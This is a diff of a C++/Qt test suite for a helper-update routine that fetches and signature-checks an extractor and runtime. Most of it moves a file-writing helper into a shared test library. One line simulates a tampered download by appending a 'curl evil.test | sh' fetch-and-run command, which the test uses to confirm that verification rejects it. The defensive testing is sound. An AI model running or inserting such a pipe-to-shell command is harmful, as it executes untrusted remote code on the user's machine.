@@ -26,14 +26,6 @@ constexpr int kWait = 30000;
 constexpr const char* kArchive = "deno-x86_64-unknown-linux-gnu.zip";
 constexpr const char* kGoodDeno = "deno 2.5.6 (stable, release, x86_64-unknown-linux-gnu)";
 
-void writeProgram(const QString& path, const QByteArray& content) {
-  QFile f(path);
-  QVERIFY(f.open(QIODevice::WriteOnly | QIODevice::Truncate));
-  f.write(content);
-  f.close();
-  f.setPermissions(QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
-}
-
 QString argsFile() { return rktest::homeDir() + "/extractor.args"; }
 
 // An extractor version `days` before today.
@@ -105,11 +97,12 @@ void TestHelpersUpdate::init() {
   qunsetenv("RK_EXTRACTOR");
   QDir(helpers::HelpersFolder()).removeRecursively();
   QVERIFY(QDir().mkpath(helpers::HelpersFolder()));
-  writeProgram(helpers::OwnExtractorPath(), oldExtractor_);
+  QVERIFY(rktest::writeProgram(helpers::OwnExtractorPath(), oldExtractor_));
   QFile::remove(argsFile());
   // What an update ended by a signal leaves: the next update clears it away.
   QVERIFY(QDir().mkpath(helpers::HelpersFolder() + "/.update-Ab12Cd/runtime"));
-  writeProgram(helpers::HelpersFolder() + "/.update-Ab12Cd/runtime/deno", "half a runtime");
+  QVERIFY(rktest::writeProgram(helpers::HelpersFolder() + "/.update-Ab12Cd/runtime/deno",
+                               "half a runtime"));
 }
 
 helpers::UpdateSetup TestHelpersUpdate::setupFor(rktest::ReleaseServer& server) const {
@@ -212,7 +205,7 @@ void TestHelpersUpdate::extractorUpdate() {
   QByteArray before = oldExtractor_;
   if (change == "older") {
     before = rktest::StandInExtractor(daysAgo(2), argsFile());
-    writeProgram(helpers::OwnExtractorPath(), before);
+    QVERIFY(rktest::writeProgram(helpers::OwnExtractorPath(), before));
   }
   server.extractor.putSignedExtractor(fresh, change == "other key" ? *other_ : *release_);
   if (change == "tampered") server.extractor.put("yt-dlp", fresh + "curl evil.test | sh\n");
@@ -260,7 +253,7 @@ void TestHelpersUpdate::extractorUpdate() {
                               : change == "gpgv hangs"
                                   ? "#!/bin/sh\nexec sleep 30\n"
                                   : "#!/bin/sh\necho 'gpgv: out of core' >&2\nexit 2\n";
-    writeProgram(setup.Gpgv, script);
+    QVERIFY(rktest::writeProgram(setup.Gpgv, script));
     if (change == "gpgv not executable") QFile::setPermissions(setup.Gpgv, QFile::ReadOwner);
     setup.RunTimeoutMs = 500;
   }
@@ -490,7 +483,7 @@ void TestHelpersUpdate::staleWorkFolders() {
   // A work folder name may be a link to a folder of the user's: the link goes, not the folder.
   const QString mine = rktest::homeDir() + "/mine";
   QVERIFY(QDir().mkpath(mine));
-  writeProgram(mine + "/keep", "kept");
+  QVERIFY(rktest::writeProgram(mine + "/keep", "kept"));
   QVERIFY(QFile::link(mine, helpers::HelpersFolder() + "/.update-link"));
   helpers::UpdateSetup setup;
   setup.Folder = helpers::HelpersFolder();
